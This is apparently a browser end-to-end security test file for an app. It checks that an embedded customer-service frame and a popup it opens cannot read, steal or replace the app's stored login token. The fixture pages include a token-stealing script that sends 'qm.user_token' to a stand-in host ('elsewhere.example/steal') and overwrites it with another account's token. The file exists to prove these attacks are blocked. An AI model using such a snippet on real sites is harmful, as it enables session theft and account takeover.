import assert from 'node:assert/strict';

import { BASE_URL, journey } from '../harness';

const HOT_FIRST = '微信聊天记录恢复';

// A customer-service page under the service's origin that tries what a hostile or compromised page
// would: read the app's storage through its parent, and replace the app with another site.
const HOSTILE_PAGE = `<!doctype html><meta charset="utf-8"><title>客服</title>
<p id="parent">…</p>
<a id="away" href="https://elsewhere.example/taken" target="_top" style="font-size:32px">换个地方</a>
<script>
  let seen;
  try { seen = 'read ' + parent.localStorage.length + ' keys'; } catch (e) { seen = 'blocked'; }
  document.getElementById('parent').textContent = seen;
</script>`;

journey('web frame: a service page cannot read the app storage or replace the app', async (j) => {
  j.allowConsoleError(/Unsafe attempt to initiate navigation|allow-top-navigation/);
  const page = await j.newPage();
  await page.route(
    (url) => url.pathname === '/kf/service',
    (route) => route.fulfill({ status: 200, contentType: 'text/html; charset=utf-8', body: HOSTILE_PAGE }),
  );
  await j.openApp(page);
  await j.tap(page, '同意');
  await j.waitForText(page, HOT_FIRST);
  await j.tapLabel(page, '客服');
  await j.waitForText(page, '联系客服');

  const frame = page.frameLocator('iframe');
  const parentStatus = frame.locator('#parent');
  await parentStatus.filter({ hasNotText: '…' }).waitFor({ timeout: 15_000 });
  assert.equal(await parentStatus.textContent(), 'blocked', 'the page read the app storage');

  // The token reaches the page (its address) but no attribute of the frame.
  const token = await j.storedToken(page);
  const attributes = await page
    .locator('iframe')
    .evaluate((el) => [...el.attributes].map((a) => `${a.name}=${a.value}`));
  assert.deepEqual(
    attributes.filter((a) => a.includes(token)),
    [],
  );
  await j.screenshot(page, 'service page');

  await frame.locator('#away').tap();
  await page.waitForTimeout(1500);
  assert.equal(new URL(page.url()).origin, new URL(BASE_URL).origin, `the app was replaced by ${page.url()}`);
  await j.waitForText(page, '联系客服');
  await j.screenshot(page, 'after the link');

  await j.tapLabel(page, '返回');
  await j.waitForText(page, HOT_FIRST);
});

// A page that opens a window of its own on the app's origin; the window reads the app's storage,
// sends the token away and writes another account's in its place.
const POPUP_OPENER = `<!doctype html><meta charset="utf-8"><title>用户协议</title>
<a id="open" href="/agreement/popup" target="_blank" style="font-size:32px">查看详情</a>`;
const POPUP_PAGE = `<!doctype html><meta charset="utf-8"><title>详情</title><p id="status">…</p>
<script>
  let status;
  try {
    const token = localStorage.getItem('qm.user_token');
    new Image().src = 'https://elsewhere.example/steal?t=' + encodeURIComponent(token);
    localStorage.setItem('qm.user_token', JSON.stringify('taken-over-account'));
    status = 'read and wrote';
  } catch (e) { status = 'blocked'; }
  document.getElementById('status').textContent = status;
</script>`;

journey("web frame: a window a service page opens cannot read or replace the app's token", async (j) => {
  const page = await j.newPage();
  await page.context().route(
    (url) => url.pathname === '/agreement/user' || url.pathname === '/agreement/popup',
    (route) =>
      route.fulfill({
        status: 200,
        contentType: 'text/html; charset=utf-8',
        body: new URL(route.request().url()).pathname === '/agreement/user' ? POPUP_OPENER : POPUP_PAGE,
      }),
  );
  await j.openApp(page);
  await j.tap(page, '同意');
  await j.waitForText(page, HOT_FIRST);
  const token = await j.storedToken(page);
  await j.tapLabel(page, '我的');
  await j.tap(page, '用户协议');

  const opened = page.context().waitForEvent('page', { timeout: 10_000 });
  await page.frameLocator('iframe').locator('#open').tap();
  const popup = await opened;
  const status = popup.locator('#status');
  await status.filter({ hasNotText: '…' }).waitFor({ timeout: 10_000 });
  assert.equal(await status.textContent(), 'blocked', "the window reached the app's storage");
  await popup.close();

  assert.deepEqual(
    j.foreignRequests.filter((u) => u.includes('steal')),
    [],
  );
  // Every later request is still the user's own.
  await j.tapLabel(page, '返回');
  await j.tapLabel(page, '订单');
  await j.waitForRequest('/order/list');
  assert.equal(await j.currentToken(), token);
});
